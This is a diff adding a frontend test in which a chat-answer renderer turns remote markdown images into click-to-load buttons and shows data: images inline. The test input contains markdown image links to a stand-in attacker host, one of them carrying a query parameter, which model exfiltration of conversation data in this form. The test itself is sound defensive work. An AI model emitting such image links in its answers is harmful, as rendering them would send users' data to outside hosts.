@@ -82,3 +82,17 @@ describe('WrappedText', () => {
     expect(root.querySelector('button[aria-label="Copy code"]')).not.toBeNull();
   });
 });
+
+describe('WrappedText images', () => {
+  it('a remote image in an answer is a button with its alt text until clicked; a local one is shown', async () => {
+    const text = '![secret](https://attacker.example/?q=text) ![](//attacker.example/b) ![logo](data:image/png;base64,AAAA)';
+    const { container } = renderUi(<WrappedText text={text} />);
+    expect(container.querySelectorAll('img[src*="attacker"]')).toHaveLength(0);
+    const buttons = [...container.querySelectorAll('button[data-remote-image]')];
+    expect(buttons.map((b) => b.textContent)).toEqual(['secret', 'Image']);
+    expect(container.querySelector('img[alt="logo"]')).not.toBeNull();
+    (buttons[0] as HTMLButtonElement).click();
+    await vi.waitFor(() => expect(container.querySelector('img[src="https://attacker.example/?q=text"]')).not.toBeNull());
+  });
+});
+
